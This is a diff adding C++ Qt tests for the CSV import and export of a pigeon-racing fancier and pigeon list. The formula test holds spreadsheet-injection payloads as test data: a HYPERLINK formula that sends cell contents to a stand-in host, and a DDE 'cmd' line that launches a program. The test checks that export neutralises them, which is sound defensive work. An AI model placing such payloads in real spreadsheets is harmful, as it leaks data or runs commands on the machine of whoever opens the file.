@@ -7,6 +7,7 @@
 #include "ListHistory.h"
 #include "TestDatabase.h"
 
+#include <QRandomGenerator>
 #include <QSqlQuery>
 #include <QtTest>
 
@@ -37,6 +38,10 @@ private Q_SLOTS:
     void fancierListThereAndBack();
     void aFileWithoutPigeonsEmptiesNothing_data();
     void aFileWithoutPigeonsEmptiesNothing();
+    void whatIsWrittenReadsBackAsItWas();
+    void formulasNeverRunInASpreadsheet();
+    void hostileLinesAreRefusedByLine_data();
+    void hostileLinesAreRefusedByLine();
 };
 
 void TestListExchange::csvThereAndBack_data()
@@ -198,6 +203,110 @@ void TestListExchange::aFileWithoutPigeonsEmptiesNothing()
     QVERIFY(asked.refused.isEmpty());
     QVERIFY(ListExchange::ReplacePigeonList(db, 1, asked.rows));
     QCOMPARE(pigeonsOf(db, 1).size(), 0);
+}
+
+void TestListExchange::whatIsWrittenReadsBackAsItWas()
+{
+    // Fields of every awkward character, 500 files of them: each reads back as written,
+    // whichever separator wrote it (a tab in a name never makes a tab-separated header).
+    const QString alphabet = QString::fromUtf8(" \t;,\"'=+-@\r\nabcXYZ09\u00e9\u0141");
+    QRandomGenerator random(24);
+    for (int round = 0; round < 500; ++round) {
+        QList<QStringList> rows;
+        const int columns = 1 + random.bounded(5);
+        for (int r = 0; r < 1 + random.bounded(4); ++r) {
+            QStringList row;
+            for (int c = 0; c < columns; ++c) {
+                QString field;
+                for (int i = random.bounded(7); i > 0; --i)
+                    field += alphabet.at(random.bounded(alphabet.size()));
+                row << field;
+            }
+            rows << row;
+        }
+        const QChar separator = round % 2 ? QChar(';') : QChar(',');
+        QList<Csv::Row> back;
+        QString error;
+        QVERIFY2(Csv::Read(Csv::Write(rows, separator), &back, &error), qPrintable(error));
+        // A row of one empty field is a blank line, which a reader skips.
+        QList<QStringList> expected;
+        for (const QStringList& row : rows) {
+            if (!(row.size() == 1 && row.constFirst().isEmpty()))
+                expected << row;
+        }
+        QCOMPARE(back.size(), expected.size());
+        for (int i = 0; i < expected.size(); ++i)
+            QCOMPARE(back.at(i).fields, expected.at(i));
+    }
+}
+
+void TestListExchange::formulasNeverRunInASpreadsheet()
+{
+    // A name a spreadsheet would run is written with an apostrophe in front, and a fancier
+    // list imported and exported again gives it back as it was.
+    TestDatabase t;
+    Database& db = t.db();
+    const QStringList names = {"=HYPERLINK(\"http://x/?\"&A1,\"click\")", "+SUM(1+1)", "-2+3+cmd|' /C calc'!A0",
+                               "@SUM(A1)", "Plain Name"};
+    QByteArray file = "Licence;Name\n";
+    for (int i = 0; i < names.size(); ++i) {
+        QList<QStringList> line = {{QString("1000000%1").arg(i), names.at(i)}};
+        file += Csv::Write(line, QChar(';')).mid(3);
+    }
+    const auto checked = ListExchange::CheckFancierList(db, file);
+    QVERIFY2(checked.refused.isEmpty(), qPrintable(checked.refused.join('\n')));
+    QVERIFY(ListExchange::AddFanciers(db, checked.rows));
+    for (const QString& name : names)
+        QCOMPARE(db.scalar("SELECT count(*) FROM fanciers WHERE name = ?", {name}).toInt(), 1);
+    QString error;
+    const QByteArray exported = ListExchange::FancierListFile(db, &error);
+    for (const QString& name : names.mid(0, 4)) {
+        QVERIFY2(!exported.contains(("\n" + name).toUtf8()) && !exported.contains((";" + name).toUtf8()) &&
+                     !exported.contains((",\"" + name).toUtf8()),
+                 qPrintable(name));
+    }
+    QVERIFY(exported.contains("'=HYPERLINK"));
+    QVERIFY(exported.contains("'@SUM(A1)"));
+    // Read back: as they were, without the apostrophe.
+    QVERIFY(db.exec("DELETE FROM fanciers"));
+    const auto again = ListExchange::CheckFancierList(db, exported);
+    QVERIFY2(again.refused.isEmpty(), qPrintable(again.refused.join('\n')));
+    QStringList back;
+    for (const ListExchange::Fancier& f : again.rows)
+        back << f.name;
+    for (const QString& name : names)
+        QVERIFY2(back.contains(name), qPrintable(name));
+}
+
+void TestListExchange::hostileLinesAreRefusedByLine_data()
+{
+    QTest::addColumn<QByteArray>("file");
+    QTest::addColumn<QString>("said");
+    QTest::addColumn<int>("longest"); // the longest refusal line allowed
+    const QByteArray header = "Country;Year;Band;Colour;Sex;El. band\n";
+    QTest::newRow("a NUL byte in a band") << header + QByteArray("BE;25;12\0", 9) + "34567;;;\n"
+                                          << "Line 2: the Band holds a control character" << 200;
+    QTest::newRow("a colour of a megabyte") << header + "BE;25;1;" + QByteArray(1 << 20, 'X') + ";;\n"
+                                            << "Line 2: the colour \"XXXXXXXX" << 200;
+    QByteArray many = header;
+    for (int i = 0; i < ListExchange::MaxPigeons + 5; ++i)
+        many += "BE;25;" + QByteArray::number(i) + ";;;\n";
+    QTest::newRow("more pigeons than a fancier has") << many << "a fancier's list has at most 10000 pigeons" << 200;
+}
+
+void TestListExchange::hostileLinesAreRefusedByLine()
+{
+    QFETCH(QByteArray, file);
+    QFETCH(QString, said);
+    QFETCH(int, longest);
+    TestDatabase t;
+    AddFancier(t.db(), 1, "11111111", "Aerts");
+    const auto checked = ListExchange::CheckPigeonList(t.db(), 1, file);
+    QVERIFY(checked.rows.isEmpty());
+    QVERIFY(!checked.refused.isEmpty());
+    QVERIFY2(checked.refused.constFirst().contains(said), qPrintable(checked.refused.constFirst().left(300)));
+    for (const QString& r : checked.refused)
+        QVERIFY2(r.size() <= longest, qPrintable(r.left(300))); // a value is cut, never repeated whole
 }
 
 QTEST_GUILESS_MAIN(TestListExchange)
